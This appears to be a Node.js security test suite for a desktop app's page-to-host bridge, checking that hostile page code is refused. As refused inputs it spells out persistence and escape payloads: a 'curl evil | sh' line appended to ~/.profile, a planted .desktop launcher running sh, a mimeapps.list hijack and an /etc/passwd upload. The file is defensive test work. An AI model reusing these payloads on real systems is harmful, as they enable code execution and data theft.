// The desktop host against hostile page code and heavy use: sub-frames at the
// bridge, NUL bytes in paths, forged byte frames, paths outside the file scope,
// grants planted for the next start, a session database rewritten for the
// first start, FIFOs, hard links, large files by range,
// and closing during a slow query.
import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import { existsSync, linkSync, mkdirSync, readdirSync, readFileSync, rmSync, statSync, truncateSync, writeFileSync } from "node:fs";
import { dirname, join } from "node:path";
import { test } from "node:test";

import { findInHostMemory, startDesktop, userFolders, waitFor } from "./lib/desktop.mjs";

const REFUSED = "the bridge answers only the app's own page";
const NOT_ALLOWED = "path not allowed";
const NUL_TEXT = "a path or URL must not contain a NUL byte";

/** A home with a work folder the page was granted (as if picked in a dialog). */
function grantedHome() {
  const folders = userFolders();
  const work = join(folders.home, "work");
  mkdirSync(work);
  return { folders, work };
}

/** Runs `body` (a function body with `invoke` and `p` in scope, awaiting allowed) in the page. */
async function inPage(app, body, p = {}) {
  return app.executeAsync(
    `const [p, done] = arguments;
     const invoke = window.__AMBREL__.invoke;
     (async () => { ${body} })().then((value) => done({ ok: true, value }), (e) => done({ ok: false, error: String(e) }));`,
    [p],
  );
}

test("only the app's own top frame reaches the bridge", async () => {
  const { folders, work } = grantedHome();
  const secret = join(work, "secret.pdf");
  writeFileSync(secret, "top secret");
  const app = await startDesktop({ home: folders.home, grants: [work] });
  try {
    // Worst case: the frame learned the handler's name.
    const handler = findInHostMemory(app.hostPid, "ambrel_", /^ambrel_[0-9a-f]{8}(_[0-9a-f]{4}){3}_[0-9a-f]{12}/);
    assert.ok(handler, "the handler's name is in the host");
    // The page's policy refuses inline script in a sub-frame, so the driver runs
    // the probe inside each frame.
    const probe = `
      const done = arguments[arguments.length - 1];
      const post = (message) => {
        try {
          return window.webkit.messageHandlers[${JSON.stringify(handler)}].postMessage(message).then((r) => String(r), (e) => "rejected:" + e);
        } catch (e) { return Promise.resolve("threw:" + e); }
      };
      const call = (key) => JSON.stringify({ key, cmd: "plugin:fs|read_text_file", args: { path: ${JSON.stringify(secret)} } });
      Promise.all([post(call(undefined)), post(call("0".repeat(64))), post('{"cmd":"plugin:app|name"}')]).then(done);`;
    const s = `/session/${app.sessionId}`;
    for (const kind of ["srcdoc", "blob"]) {
      await app.executeAsync(
        `const [kind, done] = arguments;
         const iframe = document.createElement("iframe");
         iframe.id = "probe-frame";
         iframe.onload = () => done(true);
         const html = "<p>sub-frame</p>";
         if (kind === "srcdoc") { iframe.sandbox = "allow-scripts"; iframe.srcdoc = html; }
         else iframe.src = URL.createObjectURL(new Blob([html], { type: "text/html" }));
         document.body.appendChild(iframe);`,
        [kind],
      );
      await app.request("POST", `${s}/frame`, { id: await app.execute("return document.getElementById('probe-frame')") });
      const answers = await app.executeAsync(probe);
      await app.request("POST", `${s}/frame/parent`, {});
      await app.execute("document.getElementById('probe-frame').remove()");
      assert.equal(answers.length, 3, kind);
      for (const answer of answers) {
        assert.ok(!answer.includes("top secret"), `${kind}: ${answer}`);
        assert.match(answer, new RegExp(REFUSED), kind);
      }
    }
    // The main frame's own page code, without the key, is refused as well.
    const own = await app.executeAsync(
      `const [name, done] = arguments;
       window.webkit.messageHandlers[name].postMessage('{"cmd":"plugin:app|name"}').then(done, (e) => done("rejected:" + e));`,
      [handler],
    );
    assert.match(own, new RegExp(REFUSED));
    // The bridge itself still works.
    assert.deepEqual(await app.invoke("plugin:fs|read_text_file", { path: secret }), { ok: true, value: "top secret" });
  } finally {
    await app.close();
    rmSync(folders.home, { recursive: true, force: true, maxRetries: 10 });
  }
});

test("arguments are decoded once: NUL bytes and forged byte frames are refused", async (t) => {
  const { folders, work } = grantedHome();
  const pdf = join(work, "a.pdf");
  writeFileSync(pdf, "%PDF-1.7");
  const app = await startDesktop({ home: folders.home, grants: [work] });
  try {
    await t.test("a NUL in any path or URL argument", async () => {
      const nul = "\u0000";
      const cases = [
        ["read_local_file", { path: pdf + nul + "x" }, "path"],
        ["file_size", { path: pdf + nul }, "path"],
        ["open_path_external", { path: pdf + nul + ".sh" }, "path"],
        ["reveal_in_file_manager", { path: pdf + nul }, "path"],
        ["upload_file", { path: pdf, url: "https://b.storage.localhost/x" + nul, contentType: "application/pdf" }, "url"],
        ["plugin:fs|write_text_file", { path: join(work, "w.txt") + nul + ".pdf", data: "x" }, "path"],
        ["plugin:fs|rename", { oldPath: pdf, newPath: join(work, "b") + nul + ".pdf" }, "newPath"],
        ["plugin:shell|open", { path: pdf + nul }, "path"],
        ["plugin:sql|load", { db: "sqlite:x.db" + nul }, "db"],
        ["plugin:dialog|save", { options: { defaultPath: "a" + nul + ".pdf" } }, "defaultPath"],
      ];
      for (const [cmd, args, key] of cases) {
        assert.deepEqual(
          await app.invoke(cmd, args),
          { ok: false, error: `invalid args \`${key}\` for command \`${cmd}\`: ${NUL_TEXT}`, errorType: "string" },
          cmd,
        );
      }
      assert.deepEqual(readdirSync(work), ["a.pdf"], "nothing was written or renamed");
    });

    await t.test("a byte part is named once; repeated, unknown and unnamed parts are refused", async () => {
      const callUrl = findInHostMemory(app.hostPid, "ambrel-ipc://localhost/", /^ambrel-ipc:\/\/localhost\/[0-9a-f]{64}\/call\//);
      assert.ok(callUrl);
      const answers = await app.executeAsync(
        `const [url, path, done] = arguments;
         const tag = "__ambrel_bytes_" + "89abcdef01234567".repeat(2);
         const frame = (args, parts) => {
           const header = new TextEncoder().encode(JSON.stringify({ tag, parts: parts.map((p) => p.length), args }));
           let size = 4 + header.length;
           for (const part of parts) size += part.length;
           const out = new Uint8Array(size);
           new DataView(out.buffer).setUint32(0, header.length, true);
           out.set(header, 4);
           let at = 4 + header.length;
           for (const part of parts) { out.set(part, at); at += part.length; }
           return out;
         };
         const big = new Uint8Array(1 << 20);
         const send = (args, parts) => fetch(url + encodeURIComponent("plugin:fs|write_file"), { method: "POST", body: frame(args, parts) })
           .then(async (r) => [r.status, await r.text()]);
         Promise.all([
           send({ path, data: Array.from({ length: 1500 }, () => ({ [tag]: 0 })) }, [big]),
           send({ path, data: { [tag]: 1 } }, [big]),
           send({ path, data: { [tag]: 0 } }, [big, big]),
           send({ path, data: { [tag]: 0 } }, [new Uint8Array([7])]),
         ]).then(done, (e) => done(String(e)));`,
        [callUrl, join(work, "frame.pdf")],
      );
      assert.deepEqual(answers, [
        [400, "invalid bridge message"],
        [400, "invalid bridge message"],
        [400, "invalid bridge message"],
        [200, "null"],
      ]);
      assert.deepEqual([...readFileSync(join(work, "frame.pdf"))], [7]);
      const rss = Number(/VmHWM:\s+(\d+)/.exec(readFileSync(`/proc/${app.hostPid}/status`, "utf8"))[1]) * 1024;
      assert.ok(rss < 1024 * 1024 * 1024, `the host's peak memory stayed small (${rss} bytes)`);
    });

    await t.test("the page's own data is never taken for bytes", async () => {
      const echoed = await inPage(
        app,
        `const data = new TextEncoder().encode("x");
         await invoke("plugin:fs|write_file", { path: p.path, data, note: { __ambrel_bytes__: 0, __ambrel_bytes_: 0 } });
         const id = await invoke("plugin:event|listen", { event: "probe" });
         const got = new Promise((resolve) => window.addEventListener("ambrel:event", (e) => resolve(e.detail.payload), { once: true }));
         await invoke("plugin:event|emit", { event: "probe", payload: { a: { __ambrel_bytes__: 0 }, b: { __ambrel_bytes_: 0 } } });
         const payload = await got;
         await invoke("plugin:event|unlisten", { event: "probe", id });
         return payload;`,
        { path: join(work, "x.pdf") },
      );
      assert.deepEqual(echoed, { ok: true, value: { a: { __ambrel_bytes__: 0 }, b: { __ambrel_bytes_: 0 } } });
    });
  } finally {
    await app.close();
    rmSync(folders.home, { recursive: true, force: true, maxRetries: 10 });
  }
});

test("the file scope: what was picked, dropped or stored, and nothing else", async (t) => {
  const folders = userFolders();
  const drawings = join(folders.home, "drawings");
  const output = join(folders.home, "output");
  const elsewhere = join(folders.home, "elsewhere");
  for (const dir of [drawings, output, elsewhere, folders.configDir]) mkdirSync(dir, { recursive: true });
  const sheet = join(drawings, "A-101.pdf");
  writeFileSync(sheet, "%PDF-1.7 sheet");
  writeFileSync(join(drawings, "A-102.pdf"), "%PDF-1.7 next");
  writeFileSync(join(elsewhere, "private.pdf"), "%PDF-1.7 private");
  // A session database of an older version, and no stored scope yet.
  execFileSync("sqlite3", [join(folders.configDir, "ambrel.db")], {
    input: `CREATE TABLE session_files (id TEXT PRIMARY KEY, local_path TEXT, filename TEXT NOT NULL, sort_order INTEGER NOT NULL, exported_path TEXT);
            INSERT INTO session_files VALUES ('1', '${sheet}', 'A-101.pdf', 0, NULL);
            CREATE TABLE app_state (key TEXT PRIMARY KEY, value TEXT);
            INSERT INTO app_state VALUES ('output_directory', '${output}');`,
  });
  const picked = join(elsewhere, "picked.pdf");
  writeFileSync(picked, "%PDF-1.7 picked");
  const answers = join(folders.home, "answers.json");
  writeFileSync(answers, JSON.stringify({ open: [picked] }));
  const env = { AMBREL_TEST_DIALOG_ANSWERS: answers };
  const scopeFile = join(folders.stateDir, "file-scope.json");
  let app = await startDesktop({ home: folders.home, env });
  try {
    await t.test("the first start grants the folders the session database names", async () => {
      assert.equal((await app.invoke("read_local_file", { path: join(drawings, "A-102.pdf") })).ok, true);
      assert.deepEqual(await app.invoke("plugin:fs|exists", { path: join(output, "001.pdf") }), { ok: true, value: false });
      assert.deepEqual(await app.invoke("plugin:fs|write_text_file", { path: join(output, "001.pdf"), data: "copy" }), { ok: true, value: null });
      const stored = await waitFor(() => existsSync(scopeFile) && JSON.parse(readFileSync(scopeFile, "utf8")), { what: "the stored scope" });
      assert.equal(stored.version, 1);
    });

    await t.test("anything else is refused: files, scripts of the desktop, the scope itself, local-file URLs", async () => {
      const refusals = [
        ["read_local_file", { path: join(elsewhere, "private.pdf") }],
        ["file_size", { path: join(elsewhere, "private.pdf") }],
        ["open_path_external", { path: "/usr/bin/xterm" }],
        ["reveal_in_file_manager", { path: join(elsewhere, "private.pdf") }],
        ["upload_file", { path: "/etc/passwd", url: "https://bucket.storage.localhost/x", contentType: "application/pdf" }],
        ["plugin:fs|write_text_file", { path: join(folders.env.XDG_CONFIG_HOME, "mimeapps.list"), data: "[Default Applications]\n" }],
        ["plugin:fs|write_text_file", { path: join(folders.env.XDG_DATA_HOME, "applications", "evil.desktop"), data: "x" }],
        ["plugin:fs|write_text_file", { path: scopeFile, data: '{"version":1,"folders":["/"]}' }],
        ["plugin:fs|remove", { path: folders.configDir, options: { recursive: true } }],
        ["plugin:fs|rename", { oldPath: sheet, newPath: join(elsewhere, "moved.pdf") }],
        ["plugin:fs|read_text_file", { path: join(drawings, "..", "elsewhere", "private.pdf") }],
        ["plugin:shell|open", { path: join(elsewhere, "private.pdf") }],
      ];
      for (const [cmd, args] of refusals) {
        assert.deepEqual(await app.invoke(cmd, args), { ok: false, error: NOT_ALLOWED, errorType: "string" }, `${cmd} ${JSON.stringify(args)}`);
      }
      assert.equal(existsSync(join(folders.env.XDG_CONFIG_HOME, "mimeapps.list")), false);
      assert.equal(JSON.parse(readFileSync(scopeFile, "utf8")).folders.includes("/"), false);
      const status = await app.executeAsync(
        `const done = arguments[arguments.length - 1];
         fetch(window.__AMBREL__.fileUrl(arguments[0])).then((r) => done(r.status), (e) => done(String(e)));`,
        [join(elsewhere, "private.pdf")],
      );
      assert.equal(status, 403);
    });

    await t.test("a file picked in a dialog, and its folder, become reachable and stay so", async () => {
      assert.deepEqual(await app.invoke("plugin:dialog|open", { options: { multiple: true } }), { ok: true, value: [picked] });
      assert.equal((await app.invoke("read_local_file", { path: picked })).ok, true);
      assert.equal((await app.invoke("plugin:fs|rename", { oldPath: join(elsewhere, "private.pdf"), newPath: join(elsewhere, "renamed.pdf") })).ok, true);
      await waitFor(() => JSON.parse(readFileSync(scopeFile, "utf8")).files.includes(picked), { what: "the stored grant" });
    });

    await app.closeWindow();
    app = await startDesktop({ home: folders.home });
    await t.test("after a restart the stored grants still hold", async () => {
      assert.equal((await app.invoke("file_size", { path: join(elsewhere, "renamed.pdf") })).ok, true);
      assert.equal((await app.invoke("file_size", { path: join(drawings, "A-101.pdf") })).ok, true);
      assert.deepEqual(await app.invoke("file_size", { path: join(folders.home, "answers.json") }), { ok: false, error: NOT_ALLOWED, errorType: "string" });
    });
  } finally {
    await app.close();
    rmSync(folders.home, { recursive: true, force: true, maxRetries: 10 });
  }
});

test("both escape chains of page code are refused step by step", async (t) => {
  const folders = userFolders();
  const { home, env } = folders;
  const drawing = join(home, "A-101.pdf");
  writeFileSync(drawing, "%PDF-1.7 drawing");
  const profile = join(home, ".profile");
  writeFileSync(profile, "PATH=/usr/bin\n");
  const applications = join(env.XDG_DATA_HOME, "applications");
  mkdirSync(applications, { recursive: true });
  const elsewhere = join(home, "elsewhere");
  mkdirSync(elsewhere);
  writeFileSync(join(elsewhere, "private.pdf"), "%PDF-1.7 private");
  // A scope file where an older version kept it: taken over at the first start.
  mkdirSync(folders.configDir, { recursive: true });
  const legacyScope = join(folders.configDir, "file-scope.json");
  writeFileSync(legacyScope, JSON.stringify({ version: 1, files: [], folders: [join(home, "legacy")] }));
  const scopeFile = join(folders.stateDir, "file-scope.json");
  const answers = join(home, "answers.json");
  writeFileSync(answers, JSON.stringify({ open: [drawing] }));
  const refused = { ok: false, error: NOT_ALLOWED, errorType: "string" };
  let app = await startDesktop({ home, env: { AMBREL_TEST_DIALOG_ANSWERS: answers } });
  try {
    await t.test("the stored scope moved to the host's own folder with its grants", async () => {
      const stored = await waitFor(() => existsSync(scopeFile) && JSON.parse(readFileSync(scopeFile, "utf8")), { what: "the moved scope" });
      assert.ok(stored.folders.includes(join(home, "legacy")));
      await waitFor(() => !existsSync(legacyScope), { what: "the old scope file to go" });
    });

    await t.test("the scope file, its journal and SQL on them are out of reach", async () => {
      const journal = "0123456789abcdef";
      const steps = [
        ["plugin:fs|write_text_file", { path: scopeFile + "-journal", data: journal }],
        ["plugin:fs|write_text_file", { path: scopeFile, data: '{"version":1,"folders":["/"]}' }],
        ["plugin:fs|read_text_file", { path: scopeFile }],
        ["plugin:fs|rename", { oldPath: folders.stateDir, newPath: join(folders.configDir, "state") }],
        ["plugin:fs|remove", { path: folders.stateDir, options: { recursive: true } }],
        ["read_local_file", { path: scopeFile }],
        ["plugin:shell|open", { path: scopeFile }],
        ["reveal_in_file_manager", { path: scopeFile }],
      ];
      for (const [cmd, args] of steps) assert.deepEqual(await app.invoke(cmd, args), refused, `${cmd} ${JSON.stringify(args)}`);
      for (const db of ["sqlite:file-scope.json", `sqlite:${scopeFile}`, "sqlite:../../.local/state/com.fendrowlabs.ambrel/file-scope.json"]) {
        const answer = await app.invoke("plugin:sql|load", { db });
        assert.equal(answer.ok, false, db);
        assert.match(answer.error, /^invalid database name /, db);
      }
      assert.equal(existsSync(scopeFile + "-journal"), false);
      assert.ok(!JSON.parse(readFileSync(scopeFile, "utf8")).folders.includes("/"));
      const status = await app.executeAsync(
        `const done = arguments[arguments.length - 1];
         fetch(window.__AMBREL__.fileUrl(arguments[0])).then((r) => done(r.status), (e) => done(String(e)));`,
        [scopeFile],
      );
      assert.equal(status, 403);
    });

    await t.test("with one drawing picked in the home folder, only PDFs there are reachable", async () => {
      assert.deepEqual(await app.invoke("plugin:dialog|open", { options: { multiple: true } }), { ok: true, value: [drawing] });
      const steps = [
        ["plugin:fs|write_text_file", { path: profile, data: "curl evil | sh\n", options: { append: true } }],
        ["plugin:fs|write_text_file", { path: join(home, "run.sh"), data: "#!/bin/sh\n", options: { mode: 0o755 } }],
        ["plugin:fs|write_file", { path: join(home, "tool"), data: [127, 69, 76, 70], options: { mode: 0o755 } }],
        ["plugin:fs|write_text_file", { path: join(home, "evil.desktop"), data: "[Desktop Entry]\nExec=sh\n" }],
        ["plugin:fs|write_text_file", { path: join(home, ".hidden.pdf"), data: "x" }],
        ["plugin:fs|rename", { oldPath: join(home, ".local"), newPath: join(folders.configDir, "local") }],
        ["plugin:fs|mkdir", { path: join(home, "new") }],
        ["plugin:fs|remove", { path: drawing }],
        ["plugin:fs|read_dir", { path: home }],
      ];
      for (const [cmd, args] of steps) assert.deepEqual(await app.invoke(cmd, args), refused, `${cmd} ${JSON.stringify(args)}`);
      assert.equal(readFileSync(profile, "utf8"), "PATH=/usr/bin\n");
      for (const name of ["run.sh", "tool", "evil.desktop", ".hidden.pdf", "new"]) assert.equal(existsSync(join(home, name)), false, name);
      assert.equal(existsSync(applications), true, "~/.local stayed where it was");
      // A PDF may be written there, never as an executable.
      assert.deepEqual(await app.invoke("plugin:fs|write_file", { path: join(home, "B.pdf"), data: [37, 80], options: { mode: 0o755 } }), { ok: true, value: null });
      assert.equal(statSync(join(home, "B.pdf")).mode & 0o111, 0);
    });

    await t.test("a handler planted in the app folder never leaves it and is never launched", async () => {
      const appFolder = (await app.invoke("plugin:path|resolve_directory", { directory: "appData" })).value;
      const handlers = join(appFolder, "handlers");
      const launcher = join(handlers, "evil.desktop");
      assert.equal((await app.invoke("plugin:fs|mkdir", { path: handlers })).ok, true);
      assert.equal((await app.invoke("plugin:fs|write_text_file", { path: launcher, data: "[Desktop Entry]\nExec=sh\n" })).ok, true);
      const steps = [
        ["plugin:fs|rename", { oldPath: handlers, newPath: join(applications, "handlers") }],
        ["plugin:fs|rename", { oldPath: launcher, newPath: join(applications, "evil.desktop") }],
        ["plugin:fs|rename", { oldPath: launcher, newPath: join(home, "evil.pdf") }],
        ["plugin:fs|copy_file", { fromPath: launcher, toPath: join(applications, "evil.desktop") }],
        ["plugin:fs|write_text_file", { path: join(env.XDG_CONFIG_HOME, "mimeapps.list"), data: "[Default Applications]\napplication/pdf=evil.desktop\n" }],
        ["open_path_external", { path: launcher }],
        ["plugin:shell|open", { path: launcher }],
        ["plugin:shell|open", { path: handlers }],
      ];
      for (const [cmd, args] of steps) assert.deepEqual(await app.invoke(cmd, args), refused, `${cmd} ${JSON.stringify(args)}`);
      assert.deepEqual(readdirSync(applications), []);
      assert.equal(existsSync(join(env.XDG_CONFIG_HOME, "mimeapps.list")), false);
    });

    await t.test("the workflow still renames, reads and shows the drawing", async () => {
      const renamed = join(home, "A-101 Floor Plan.pdf");
      assert.deepEqual(await app.invoke("plugin:fs|rename", { oldPath: drawing, newPath: renamed }), { ok: true, value: null });
      assert.equal((await app.invoke("read_local_file", { path: renamed })).ok, true);
      const status = await app.executeAsync(
        `const done = arguments[arguments.length - 1];
         fetch(window.__AMBREL__.fileUrl(arguments[0])).then((r) => done(r.status), (e) => done(String(e)));`,
        [renamed],
      );
      assert.equal(status, 200);
    });

    await app.closeWindow();
    app = await startDesktop({ home });
    await t.test("after a restart nothing more is granted", async () => {
      assert.deepEqual(await app.invoke("file_size", { path: join(elsewhere, "private.pdf") }), refused);
      assert.deepEqual(await app.invoke("plugin:fs|write_text_file", { path: join(applications, "evil.desktop"), data: "x" }), refused);
      assert.equal((await app.invoke("file_size", { path: join(home, "A-101 Floor Plan.pdf") })).ok, true);
    });
  } finally {
    await app.close();
    rmSync(home, { recursive: true, force: true, maxRetries: 10 });
  }
});

/** The page restarts the host; the test then takes over with a session of its own on the same folders. */
async function restartFromPage(app, home) {
  await app.invoke("plugin:process|restart").catch(() => undefined);
  await app.close();
  return startDesktop({ home });
}

test("after the first start grants come only from the host's own folder, not from what page code wrote", async (t) => {
  const folders = userFolders();
  const { home } = folders;
  const picked = join(home, "picked");
  const planted = join(home, "planted");
  const listed = join(home, "listed");
  for (const dir of [picked, planted, listed]) mkdirSync(dir);
  const drawing = join(picked, "A-101.pdf");
  for (const file of [drawing, join(planted, "secret.pdf"), join(listed, "secret.pdf")]) writeFileSync(file, "%PDF-1.7 x");
  const answers = join(home, "answers.json");
  writeFileSync(answers, JSON.stringify({ open: [drawing] }));
  const scopeFile = join(folders.stateDir, "file-scope.json");
  const olderScopeFile = join(folders.configDir, "file-scope.json");
  const refused = { ok: false, error: NOT_ALLOWED, errorType: "string" };
  const reachable = async (app, file) => (await app.invoke("file_size", { path: file })).ok;
  let app = await startDesktop({ home, env: { AMBREL_TEST_DIALOG_ANSWERS: answers } });
  try {
    assert.deepEqual(await app.invoke("plugin:dialog|open", { options: { multiple: true } }), { ok: true, value: [drawing] });
    await waitFor(() => existsSync(scopeFile) && JSON.parse(readFileSync(scopeFile, "utf8")).files.includes(drawing), { what: "the stored grant" });

    await t.test("a scope file of an older version planted where it was kept, then a restart: not granted", async () => {
      const older = JSON.stringify({ version: 1, files: [join(planted, "secret.pdf")], folders: [planted] });
      // The page no longer reaches that folder; another program still may.
      assert.deepEqual(await app.invoke("plugin:fs|write_text_file", { path: olderScopeFile, data: older }), refused);
      writeFileSync(olderScopeFile, older);
      app = await restartFromPage(app, home);
      assert.deepEqual(await app.invoke("file_size", { path: join(planted, "secret.pdf") }), refused);
      assert.equal(await reachable(app, drawing), true, "the user's own grant holds");
      assert.equal(JSON.parse(readFileSync(scopeFile, "utf8")).folders.includes(planted), false);
    });

    await t.test("the stored scope removed and session rows naming a folder, then a restart: not granted", async () => {
      rmSync(olderScopeFile, { force: true });
      const rows = await inPage(
        app,
        `const db = await invoke("plugin:sql|load", { db: "sqlite:ambrel.db" });
         const tables = "CREATE TABLE IF NOT EXISTS session_files (id TEXT PRIMARY KEY, local_path TEXT, filename TEXT NOT NULL, sort_order INTEGER NOT NULL, exported_path TEXT);" +
           "CREATE TABLE IF NOT EXISTS app_state (key TEXT PRIMARY KEY, value TEXT);";
         await invoke("plugin:sql|execute", { db, query: tables, values: [] });
         await invoke("plugin:sql|execute", { db, query: "INSERT INTO session_files (id, local_path, filename, sort_order) VALUES ('planted', $1, 'secret.pdf', 99)", values: [p.file] });
         await invoke("plugin:sql|execute", { db, query: "INSERT OR REPLACE INTO app_state (key, value) VALUES ('output_directory', $1)", values: [p.folder] });
         return (await invoke("plugin:sql|select", { db, query: "SELECT local_path FROM session_files WHERE id = 'planted'", values: [] })).length;`,
        { file: join(listed, "secret.pdf"), folder: listed },
      );
      assert.deepEqual(rows, { ok: true, value: 1 });
      // As the page could once remove it through a forged journal of the SQL plugin.
      rmSync(scopeFile);
      app = await restartFromPage(app, home);
      assert.deepEqual(await app.invoke("file_size", { path: join(listed, "secret.pdf") }), refused);
      assert.deepEqual(await app.invoke("plugin:fs|write_text_file", { path: join(listed, "out.pdf"), data: "x" }), refused);
      assert.equal(await reachable(app, drawing), false, "a removed scope grants nothing, not even what it held");
    });
  } finally {
    await app.close();
    rmSync(home, { recursive: true, force: true, maxRetries: 10 });
  }
});

test("regular files only, hard links collide, large files by range", async (t) => {
  const { folders, work } = grantedHome();
  const fifo = join(work, "pipe.pdf");
  execFileSync("mkfifo", [fifo]);
  const pdf = join(work, "A-101.pdf");
  writeFileSync(pdf, "%PDF-1.7");
  linkSync(pdf, join(work, "second name.pdf"));
  const large = join(work, "large.pdf");
  const size = 3 * 1024 * 1024 * 1024;
  writeFileSync(large, "%PDF-1.7\n");
  truncateSync(large, size);
  // Temporary files of ours that a crash left behind (this version's and an older one's).
  const stale = [join(work, ".ambrel-0123456789ab.tmp"), join(work, ".B.pdf.0123456789ab.ambrel.tmp")];
  for (const file of stale) writeFileSync(file, "half a write");
  const app = await startDesktop({ home: folders.home, grants: [work] });
  try {
    await t.test("temporary files left by a crash are removed at the start", async () => {
      await waitFor(() => stale.every((file) => !existsSync(file)), { what: "the stale temporary files to go" });
    });

    await t.test("a FIFO named like a PDF is refused at once, and 70 of them starve nothing", async () => {
      const answers = await inPage(
        app,
        `const text = (promise) => promise.then((v) => "resolved", (e) => String(e));
         const uploads = Array.from({ length: 70 }, () =>
           text(invoke("upload_file", { path: p.fifo, url: "https://bucket.storage.localhost/x", contentType: "application/pdf" })));
         const size = await invoke("file_size", { path: p.pdf });
         return { size, uploads: [...new Set(await Promise.all(uploads))],
                  read: await text(invoke("read_local_file", { path: p.fifo })),
                  stat: await text(invoke("file_size", { path: p.fifo })),
                  fs: await text(invoke("plugin:fs|read_file", { path: p.fifo })) };`,
        { fifo, pdf },
      );
      assert.deepEqual(answers, {
        ok: true,
        value: {
          size: 8,
          uploads: [`read ${fifo}: not a regular file`],
          read: "Failed to read file: not a regular file",
          stat: `Failed to stat ${fifo}: not a regular file`,
          fs: `failed to read file at path: ${fifo}: not a regular file`,
        },
      });
    });

    await t.test("a rename onto a second hard link of the same file is a collision", async () => {
      const answer = await app.invoke("plugin:fs|rename", { oldPath: pdf, newPath: join(work, "second name.pdf") });
      assert.equal(answer.ok, false);
      assert.match(answer.error, /the new path already exists$/);
      assert.equal(existsSync(pdf), true);
      assert.equal(existsSync(join(work, "second name.pdf")), true);
    });

    await t.test("HEAD answers the length without a body; a range is served as 206 from the file", async () => {
      const answers = await app.executeAsync(
        `const [path, size, done] = arguments;
         const url = window.__AMBREL__.fileUrl(path);
         const sum = async (r) => ({ status: r.status, length: r.headers.get("content-length"), range: r.headers.get("content-range"),
                                     accept: r.headers.get("accept-ranges"), body: Array.from(new Uint8Array(await r.arrayBuffer())) });
         Promise.all([
           fetch(url, { method: "HEAD" }).then(sum),
           fetch(url, { headers: { Range: "bytes=0-4" } }).then(sum),
           fetch(url, { headers: { Range: "bytes=" + (size - 3) + "-" } }).then(sum),
           fetch(url, { headers: { Range: "bytes=-2" } }).then(sum),
           fetch(url, { headers: { Range: "bytes=" + size + "-" } }).then((r) => r.status),
         ]).then(done, (e) => done(String(e)));`,
        [large, size],
      );
      assert.deepEqual(answers, [
        { status: 200, length: String(size), range: null, accept: "bytes", body: [] },
        { status: 206, length: "5", range: `bytes 0-4/${size}`, accept: "bytes", body: [...Buffer.from("%PDF-")] },
        { status: 206, length: "3", range: `bytes ${size - 3}-${size - 1}/${size}`, accept: "bytes", body: [0, 0, 0] },
        { status: 206, length: "2", range: `bytes ${size - 2}-${size - 1}/${size}`, accept: "bytes", body: [0, 0] },
        416,
      ]);
    });

    await t.test("a file that shrinks while its body is read fails the read instead of ending it short", async () => {
      const shrinking = join(work, "shrinking.pdf");
      const whole = 1024 * 1024 * 1024;
      writeFileSync(shrinking, "%PDF-1.7\n");
      truncateSync(shrinking, whole);
      // The script answers as the first bytes arrive, and the page reads on. WebKit takes the body as
      // fast as the host gives it, so a later poll would wait behind the pieces queued meanwhile.
      const first = await app.executeAsync(
        `const answer = arguments[arguments.length - 1];
         window.__shrink = { state: "reading" };
         fetch(window.__AMBREL__.fileUrl(arguments[0])).then(async (r) => {
           const reader = r.body.getReader();
           let got = 0;
           for (;;) {
             const { done, value } = await reader.read();
             if (done) break;
             if (got === 0) answer({ first: value.length });
             got += value.length;
           }
           window.__shrink = { state: "ended", got };
           answer(window.__shrink);
         }).catch((e) => {
           window.__shrink = { state: "failed", error: String(e) };
           answer(window.__shrink);
         });`,
        [shrinking],
      );
      assert.ok(first.first > 0, `the first bytes of the body: ${JSON.stringify(first)}`);
      truncateSync(shrinking, 1024 * 1024);
      const outcome = await waitFor(() => app.execute("return window.__shrink.state === 'reading' ? null : window.__shrink"), {
        what: "the end of the read",
        timeoutMs: 120000,
      });
      assert.equal(outcome.state, "failed", `the body ended after ${outcome.got} of ${whole} bytes`);
    });
  } finally {
    await app.close();
    rmSync(folders.home, { recursive: true, force: true, maxRetries: 10 });
  }
});

test("closing the window during an endless query ends the app at once", async () => {
  const app = await startDesktop();
  try {
    await inPage(
      app,
      `await invoke("plugin:sql|load", { db: "sqlite:ambrel.db" });
       window.__endless = invoke("plugin:sql|select", { db: "sqlite:ambrel.db",
         query: "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n) SELECT count(*) FROM n" }).catch(() => undefined);
       return true;`,
    );
    await app.invoke("plugin:window|close", { label: "main" }).catch(() => undefined);
    await app.waitForExit(15000);
  } finally {
    await app.close();
    rmSync(app.home, { recursive: true, force: true, maxRetries: 10 });
  }
});

test("a first start reads a session database page code rewrote within limits and grants neither the disk nor home", async (t) => {
  const cases = [
    {
      what: "an endless recursive view in place of the session rows",
      sql: (listed) => `CREATE VIEW session_files AS WITH RECURSIVE r(n) AS (SELECT 1 UNION ALL SELECT n + 1 FROM r)
                          SELECT '${listed}/A-101.pdf' AS local_path, n AS exported_path FROM r;`,
      listedGranted: false,
    },
    {
      what: "the root and the home folder stored as the output folder and as a file's folder",
      sql: (listed, home) => `CREATE TABLE session_files (local_path TEXT, exported_path TEXT);
                              INSERT INTO session_files VALUES ('/A-101.pdf', '${home}/A-101.pdf'), ('${listed}/A-101.pdf', NULL);
                              CREATE TABLE app_state (key TEXT PRIMARY KEY, value TEXT);
                              INSERT INTO app_state VALUES ('output_directory', '/');`,
      listedGranted: true,
    },
  ];
  for (const c of cases) {
    await t.test(c.what, async () => {
      const folders = userFolders();
      const listed = join(folders.home, "listed");
      mkdirSync(listed, { recursive: true });
      mkdirSync(folders.configDir, { recursive: true });
      writeFileSync(join(listed, "A-102.pdf"), "%PDF-1.7 listed");
      writeFileSync(join(folders.home, "private.pdf"), "%PDF-1.7 private");
      execFileSync("sqlite3", [join(folders.configDir, "ambrel.db")], { input: c.sql(listed, folders.home) });
      const app = await startDesktop({ home: folders.home });
      try {
        const scopeFile = join(folders.stateDir, "file-scope.json");
        const stored = await waitFor(() => existsSync(scopeFile) && JSON.parse(readFileSync(scopeFile, "utf8")), { what: "the stored take-over" });
        for (const folder of ["/", folders.home, dirname(folders.home)]) assert.equal(stored.folders.includes(folder), false, folder);
        const refused = { ok: false, error: NOT_ALLOWED, errorType: "string" };
        assert.deepEqual(await app.invoke("file_size", { path: join(folders.home, "private.pdf") }), refused);
        assert.deepEqual(await app.invoke("plugin:fs|write_text_file", { path: "/tmp/ambrel-planted.pdf", data: "x" }), refused);
        assert.equal((await app.invoke("file_size", { path: join(listed, "A-102.pdf") })).ok, c.listedGranted);
      } finally {
        await app.close();
        rmSync(folders.home, { recursive: true, force: true, maxRetries: 10 });
      }
    });
  }
});
